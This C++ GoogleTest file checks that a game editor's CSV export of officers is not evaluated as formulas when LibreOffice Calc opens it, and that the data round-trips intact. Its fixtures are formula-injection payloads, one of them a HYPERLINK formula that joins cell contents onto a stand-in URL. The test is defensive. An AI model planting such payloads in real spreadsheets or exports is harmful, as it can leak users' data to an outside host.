// The CSV export as LibreOffice Calc reads it, with formula evaluation on: officers whose names
// and biographies begin like formulas give text cells, never formula results, and the CSV Calc
// saves back imports to the original officers. Runs Calc itself (headless), so it is skipped
// where Calc is not installed.
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include "core/exchange/OfficerExchange.h"
#include "core/textconv/CodeTables.h"
#include "support/CodeTableFixtures.h"
#include "tools/sample/SampleOfficers.h"

using namespace veltrane;
using namespace Qt::Literals::StringLiterals;

namespace {

// CSV as our export writes it: comma, double quote, UTF-8, from the first line; then "quoted
// field as text" off and "evaluate formulas" on, so that a bare =1+1 would become a formula.
const QString kCalcReads = u"CSV:44,34,76,1,,1033,false,true,false,false,false,,true"_s;
// And as Calc writes it back: every text cell quoted.
const QString kCalcWrites = u"csv:Text - txt - csv (StarCalc):44,34,76,1,,1033,true,true"_s;

QByteArray readAll(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

void writeAll(const QString& path, const QByteArray& bytes)
{
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    ASSERT_EQ(f.write(bytes), bytes.size());
}

QByteArray gameText(const QString& text, qsizetype size)
{
    QByteArray bytes = sample::toGameText(test::shippedTables(), text);
    bytes.resize(size, '\0');
    return bytes;
}

} // namespace

TEST(Spreadsheet, CalcReadsNoFormulaAndItsSavedCsvImportsToTheOriginalOfficers)
{
    const QString soffice = QStandardPaths::findExecutable(u"soffice"_s);
    if (soffice.isEmpty()) {
        GTEST_SKIP() << "LibreOffice Calc (soffice) is not installed; scripts/deps.sh installs "
                        "libreoffice-calc-nogui";
    }
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());

    // The sample officers, and beside them officers as a hostile forum post would give them.
    const QByteArray sampleBytes = sample::buildSampleOfficerFile(test::shippedTables()).bytes();
    OfficerFile file;
    std::copy(sampleBytes.begin() + qsizetype(kHeaderSize),
              sampleBytes.begin() + qsizetype(kHeaderSize + kImageSize), file.bytes().begin());
    const struct
    {
        int number;
        const char16_t* name;
        const char16_t* biography;
    } hostile[] = {
        {960, u"=1+1", u"=HYPERLINK(\"http://x/?\"&B3&C3,\"点我\")"},
        {961, u"@A1", u"@SUM(1+1)"},
        {962, u"+1", u"+1+1"},
        {963, u"-1", u"-1-1"},
        {964, u"'x", u"'=1+1"},
    };
    for (const auto& h : hostile) {
        const OfficerRecord rec = file.record(slotOfOfficer(h.number));
        std::ranges::copy(gameText(u"秦"_s, 4), bytesOf(rec, familyName).begin());
        std::ranges::copy(gameText(QString::fromUtf16(h.name), 4), bytesOf(rec, givenName).begin());
        std::ranges::copy(gameText(QString::fromUtf16(h.biography), 500),
                          bytesOf(rec, biography).begin());
    }
    const QString officers = dir.filePath(u"officers.csv"_s);
    writeAll(officers,
             exportOfficers(file, allOfficers(), OfficerFormat::Csv, test::shippedTables()));
    // Without a guard Calc makes this a formula: the proof that formulas are evaluated here.
    const QString control = dir.filePath(u"control.csv"_s);
    writeAll(control, "=1+1\r\n");

    const auto calc = [&](const QStringList& args) {
        QProcess p;
        p.setProcessChannelMode(QProcess::MergedChannels);
        p.start(soffice,
                QStringList{u"--headless"_s, u"--norestore"_s,
                            u"-env:UserInstallation=file://"_s + dir.filePath(u"profile"_s),
                            u"--infilter="_s + kCalcReads} +
                    args);
        if (!p.waitForFinished(120000)) {
            p.kill();
            p.waitForFinished();
            ADD_FAILURE() << "soffice did not finish within two minutes";
        }
        EXPECT_EQ(p.exitCode(), 0) << p.readAll().toStdString();
    };
    calc({u"--convert-to"_s, u"fods"_s, u"--outdir"_s, dir.filePath(u"sheets"_s), officers,
          control});
    calc({u"--convert-to"_s, kCalcWrites, u"--outdir"_s, dir.filePath(u"back"_s), officers});

    const QByteArray controlSheet = readAll(dir.filePath(u"sheets/control.fods"_s));
    ASSERT_TRUE(controlSheet.contains("table:formula=")) << "Calc evaluated no formula at all";
    const QByteArray sheet = readAll(dir.filePath(u"sheets/officers.fods"_s));
    ASSERT_FALSE(sheet.isEmpty());
    EXPECT_FALSE(sheet.contains("table:formula=")) << "a cell of the export became a formula";

    // What Calc saved imports to the very records exported: into the file they came from no
    // byte changes, and into an empty file the names and biographies are the originals.
    const QByteArray back = readAll(dir.filePath(u"back/officers.csv"_s));
    ASSERT_FALSE(back.isEmpty());
    const ImportResult same = importOfficers(back, file, test::shippedTables());
    ASSERT_TRUE(same.ok()) << same.problems.front().text().toStdString();
    EXPECT_EQ(same.image, file);
    const ImportResult blank = importOfficers(back, OfficerFile(), test::shippedTables());
    ASSERT_TRUE(blank.ok()) << blank.problems.front().text().toStdString();
    for (const auto& h : hostile) {
        SCOPED_TRACE(h.number);
        for (const Field& f : {givenName, biography}) {
            const auto want = bytesOf(file.record(slotOfOfficer(h.number)), f);
            const auto got = bytesOf(blank.image.record(slotOfOfficer(h.number)), f);
            EXPECT_TRUE(std::ranges::equal(want, got)) << f.name;
        }
    }
}
